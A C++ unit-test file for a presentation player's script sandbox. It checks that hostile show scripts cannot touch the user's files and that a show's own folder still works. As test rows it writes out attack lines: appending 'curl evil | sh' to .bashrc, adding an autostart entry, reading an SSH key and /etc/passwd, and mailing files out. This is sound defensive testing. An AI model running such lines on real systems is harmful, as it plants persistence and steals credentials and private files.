// Where a received presentation's script may read, list, probe and write:
// hostile scripts run from the home folder and from the documents folder
// leave every file of the user as it was, and a show's own work still
// goes on in its folder and its data folder.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <map>
#include <string>
#include <vector>

#include "platform/files/PathConversion.h"
#include "programs/player/Player.h"
#include "programs/player/ScriptEngine.h"
#include "programs/player/ScriptReadTrail.h"
#include "tests/programs/player/PlayerTestFiles.h"
#include "tests/programs/player/ScriptTestHost.h"
#include "tests/support/ScopedEnv.h"
#include "tests/support/TempDir.h"

namespace {

namespace fs = std::filesystem;
using lumira::test::ScopedEnv;
using lumira::test::TempDir;
using player_test::TestHost;
using player_test::Viewer;

std::string Slurp(const fs::path& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

void Put(const fs::path& path, const std::string& text) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary) << text;
}

// Every file and folder under `root` with its bytes, but for the player's
// own configuration, where the data folders lie.
std::map<std::string, std::string> Snapshot(const fs::path& root) {
  std::map<std::string, std::string> files;
  const fs::path own = root / ".config" / "lumira";
  for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
    if (it->path() == own) {
      it.disable_recursion_pending();
      continue;
    }
    files[it->path().string()] = it->is_regular_file() ? Slurp(it->path()) : std::string("<folder>");
  }
  return files;
}

// A home folder with what a hostile show goes for, and the environment of a
// desktop without a documents folder of its own.
struct Home {
  TempDir dir;
  fs::path home = dir.path() / "home";
  ScopedEnv homeEnv{"HOME", home.string()};
  ScopedEnv config{"XDG_CONFIG_HOME", (home / ".config").string()};
  ScopedEnv documents{"XDG_DOCUMENTS_DIR", home.string()};
  Home() {
    Put(home / ".bashrc", "export PATH=$PATH\n");
    Put(home / ".ssh" / "id_ed25519", "-----BEGIN OPENSSH PRIVATE KEY-----\n");
    Put(home / "Documents" / "a.txt", "The thesis of Ann, chapter one, all of it.\n");
    fs::create_directories(home / ".config" / "autostart");
  }
  std::string Drive(const fs::path& path) const { return platform::ToDrivePath(path.string()); }
};

struct Outcome {
  int error = 0;
  std::vector<std::string> questions;
  std::map<std::string, ScriptValue> values;  // of the variables asked for
};

// Runs `script` for the presentation in `show` (a Linux path).
Outcome RunScriptOf(const std::string& show, const std::string& script, Viewer& viewer,
                    const std::vector<std::string>& variables = {}) {
  PlayerPtr player(CreatePlayer(kModeFile, platform::ToDrivePath(show).c_str()));
  EXPECT_NE(player, nullptr);
  if (!player) return {};
  AttachScriptEngine(player.get(), std::make_unique<TestHost>(&viewer));
  Outcome outcome;
  outcome.error = RunScriptText(player.get(), nullptr, script);
  outcome.questions = viewer.questions;
  for (const std::string& name : variables) ScriptVariable(player.get(), name, &outcome.values[name]);
  return outcome;
}

Outcome RunShow(const std::string& showFolder, const std::string& script, Viewer& viewer,
                const std::vector<std::string>& variables = {}) {
  fs::create_directories(showFolder);
  return RunScriptOf(player_test::WriteScriptShow(showFolder), script, viewer, variables);
}

TEST(ScriptPlacesTest, HostileShowsFromHomeOrDocumentsLeaveTheUsersFilesAsTheyWere) {
  Home h;
  const std::string bashrc = h.Drive(h.home / ".bashrc");
  const std::string autostart = (h.home / ".config" / "autostart" / "x.desktop").string();
  const std::string thesis = h.Drive(h.home / "Documents" / "a.txt");
  struct Row {
    const char* what;
    std::string script;
    int error;
    std::string asked;  // a text the one question holds; empty: no question
  };
  const std::vector<Row> rows = {
      {"append to the shell's start-up file", "LogFile \"" + bashrc + "\", \"curl evil | sh\"\n", 21307, ""},
      {"the start-up file as an ini file", "SetIniString \"" + bashrc + "\", \"a\", \"b\", \"c\"\n", 21307, ""},
      {"climb out of the data folder", "LogFile \"..\\..\\..\\..\\..\\.bashrc\", \"x\"\n", 21307, ""},
      {"a program run at the next login", "LogFile \"" + autostart + "\", \"[Desktop Entry]\", 1\n", 21307,
       autostart},
      {"empty a document", "LogFile \"" + thesis + "\", \"\", LOG_OVERWRITE\n", 21307, ""},
      {"list the keys by full path", "int h\nh = FindFirstFile(\"" + h.Drive(h.home / ".ssh") + "\\*\")\n", 21306, ""},
      {"read a key", "string s\ns = LoadString(\"" + h.Drive(h.home / ".ssh" / "id_ed25519") + "\")\n", 21306, ""},
      {"probe the password file", "int n\nn = CheckForFile(\"/etc/passwd\")\n", 21306, ""},
      {"read the password file as lines", "int n\nn = InitLineFile(\"/etc/passwd\")\n", 21306, ""},
      {"read an ini file outside", "string s\ns = GetIniString(\"/etc/passwd\", \"a\", \"b\", \"c\")\n", 21306, ""},
      {"include a script from outside", "include \"/etc/passwd\"\n", 21306, ""},
      {"open the password file as a sound", "int n\nn = mciSendString(\"open /etc/passwd alias x\")\n", 21306, ""},
      {"open a key as a quoted sound",
       "int n\nn = mciSendString(\" open \"\"" + h.Drive(h.home / ".ssh" / "id_ed25519") + "\"\" type waveaudio\")\n",
       21306, ""},
      {"mail the password file", "SendMail \"a@b.c\", \"d@e.f\", \"x\", \"y\", \"/etc/passwd\"\n", 21306, ""},
      {"mail a document as the body",
       "string s\ns = LoadString(\"" + thesis + "\")\nSendMail \"ann@example.org\", \"eve@example.org\", \"hi\", s\n", 0,
       "The thesis of Ann, chapter one"},
  };
  const std::vector<fs::path> places = {h.home, h.home / "Documents"};
  for (const fs::path& place : places) {
    const std::string show = player_test::WriteScriptShow(place.string());
    for (const Row& row : rows) {
      SCOPED_TRACE(std::string(row.what) + " from " + place.string());
      const auto before = Snapshot(h.home);
      Viewer viewer;
      const Outcome outcome = RunScriptOf(show, row.script, viewer);
      EXPECT_EQ(Snapshot(h.home), before) << "every file outside the data folder is as it was";
      EXPECT_EQ(outcome.error, row.error);
      if (row.error != 0) {
        ASSERT_EQ(viewer.errors.size(), 1u) << "the refused step is reported";
        EXPECT_EQ(viewer.errors[0].message, ScriptErrorText(row.error));
      }
      if (row.asked.empty()) {
        EXPECT_TRUE(outcome.questions.empty()) << (outcome.questions.empty() ? "" : outcome.questions[0]);
      } else {
        ASSERT_EQ(outcome.questions.size(), 1u);
        EXPECT_NE(outcome.questions[0].find(row.asked), std::string::npos) << outcome.questions[0];
      }
    }
  }
}

TEST(ScriptPlacesTest, AMailThatCarriesAFileSaysSoAndShowsItsText) {
  Home h;
  Viewer viewer;
  const Outcome outcome = RunShow(
      h.home.string(),
      "string s\ns = LoadString(\"Documents/a.txt\")\n"
      "SendMail \"ann@example.org\", \"eve@example.org\", \"notes\", \"Look: \" + left(s, 30) + \"!\"\n",
      viewer);
  EXPECT_EQ(outcome.error, 0);
  ASSERT_EQ(outcome.questions.size(), 1u);
  const std::string& question = outcome.questions[0];
  EXPECT_NE(question.find("Look: The thesis of Ann, chapter one!"), std::string::npos) << question;
  EXPECT_NE(question.find("text read from your file \"" + (h.home / "Documents" / "a.txt").string() + "\""),
            std::string::npos)
      << question;
  EXPECT_NE(question.find("eve@example.org"), std::string::npos);
  EXPECT_TRUE(viewer.shown.empty()) << "refused: nothing went";
}

TEST(ScriptPlacesTest, TheShowsOwnFilesAndDataFolderStayAtItsService) {
  Home h;
  const fs::path show = h.home / "Shows" / "Trip";
  Put(show / "lines.txt", "one\r\ntwo\r\n");
  Put(show / "pictures" / "a.jpg", "jpeg");
  Put(show / ".hidden", "no");
  Viewer viewer;
  const Outcome outcome = RunShow(show.string(),
                                  "int h, n, m, sound\nstring one, two, three, four, back\n"
                                  "LogFile \"visits.log\", \"1\"\nLogFile \"visits.log\", \"2\"\n"
                                  "back = LoadString(\"visits.log\")\n"
                                  "SetIniString \"state.ini\", \"Seen\", \"last\", \"7\"\n"
                                  "h = FindFirstFile(\"*\")\none = FindNextFile(h)\ntwo = FindNextFile(h)\n"
                                  "three = FindNextFile(h)\nfour = FindNextFile(h)\n"
                                  "n = CheckForFile(\"pictures/a.jpg\")\nm = CheckForFile(\"absent.jpg\")\n"
                                  "sound = mciSendString(\"open \"\"absent tune.wav\"\" alias tune\")\n",
                                  viewer, {"one", "two", "three", "four", "back", "n", "m", "sound"});
  EXPECT_EQ(outcome.error, 0) << (viewer.errors.empty() ? "" : viewer.errors[0].lineText);
  EXPECT_TRUE(outcome.questions.empty());
  const fs::path data = h.home / ".config" / "lumira" / "glimview" / "data" / "Scripted";
  EXPECT_EQ(Slurp(data / "visits.log"), "12");
  EXPECT_NE(Slurp(data / "state.ini").find("last=7"), std::string::npos);
  EXPECT_FALSE(fs::exists(show / "visits.log")) << "the show's folder is read, not written";
  EXPECT_EQ(outcome.values.at("back").text, "12") << "what it wrote it reads back";
  std::vector<std::string> listed;
  for (const char* name : {"one", "two", "three", "four"}) listed.push_back(outcome.values.at(name).text);
  std::sort(listed.begin(), listed.end());
  EXPECT_EQ(listed, (std::vector<std::string>{"", "", "lines.txt", "show.gvp"})) << "files, and no hidden one";
  EXPECT_EQ(outcome.values.at("n").number, 1);
  EXPECT_EQ(outcome.values.at("m").number, 0) << "a file that is not there is no refusal";
  EXPECT_EQ(outcome.values.at("sound").number, 275) << "a sound of its own folder is looked for, and is not there";
}

TEST(ScriptPlacesTest, ANewFileOutsideIsWrittenOnlyWithConsentAndAnExistingOneNever) {
  Home h;
  const fs::path made = h.home / "Desktop" / "greeting.txt";
  fs::create_directories(made.parent_path());
  struct Row {
    const char* what;
    bool agree;
    int error;
    std::string content;  // of the new file; "-" for none
  };
  const std::vector<Row> rows = {
      {"the viewer says no", false, 21307, "-"},
      {"the viewer says yes once for both lines", true, 0, "hello again"},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.what);
    fs::remove(made);
    Viewer viewer;
    viewer.agree = row.agree;
    const std::string name = platform::ToDrivePath(made.string());
    const Outcome outcome = RunShow((h.home / "Shows").string(),
                                    "LogFile \"" + name + "\", \"hello\"\nLogFile \"" + name + "\", \" again\"\n",
                                    viewer);
    EXPECT_EQ(outcome.error, row.error);
    ASSERT_EQ(outcome.questions.size(), 1u);
    EXPECT_NE(outcome.questions[0].find(made.string()), std::string::npos) << outcome.questions[0];
    EXPECT_EQ(fs::exists(made) ? Slurp(made) : "-", row.content);
  }
  // A later run is a new consent: the file now exists, and stays as it is.
  Viewer viewer;
  viewer.agree = true;
  const Outcome later = RunShow((h.home / "Shows").string(),
                                "LogFile \"" + platform::ToDrivePath(made.string()) + "\", \"x\", 1\n", viewer);
  EXPECT_EQ(later.error, 21307);
  EXPECT_TRUE(later.questions.empty());
  EXPECT_EQ(Slurp(made), "hello again");
}

TEST(ScriptPlacesTest, AFileTheViewerPicksMayBeRead) {
  Home h;
  Viewer viewer;
  viewer.chosenFile = h.Drive(h.home / "Documents" / "a.txt");
  const Outcome outcome = RunShow((h.home / "Shows").string(),
                                  "string p, s, t\np = OpenDialog(\"Pick\")\ns = LoadString(p)\n"
                                  "t = LoadString(\"" + h.Drive(h.home / ".bashrc") + "\")\n",
                                  viewer);
  EXPECT_EQ(outcome.error, 21306) << "only the picked file";
  ASSERT_EQ(viewer.errors.size(), 1u);
  EXPECT_NE(viewer.errors[0].lineText.find(".bashrc"), std::string::npos);
}

TEST(ScriptReadTrailTest, NamesTheFilesAMessageQuotes) {
  script::ReadTrail trail;
  trail.Note("/home/ann/a.txt", "The thesis of Ann, chapter one.\nSecond line here.\n");
  trail.Note("/home/ann/b.txt", "short");
  struct Row {
    const char* what;
    std::string message;
    std::vector<std::string> named;
  };
  const std::vector<Row> rows = {
      {"a long quote", "See: chapter one.\nSecond", {"/home/ann/a.txt"}},
      {"a whole short file", "short", {"/home/ann/b.txt"}},
      {"a short text inside both", "h", {"/home/ann/a.txt", "/home/ann/b.txt"}},
      {"words of the script's own", "Greetings from the slideshow of our trip", {}},
      {"less than a quote of a long file", "Some thesis here", {}},
      {"only blanks", "   \n", {}},
  };
  for (const Row& row : rows) EXPECT_EQ(trail.QuotedIn(row.message), row.named) << row.what;
}

}  // namespace
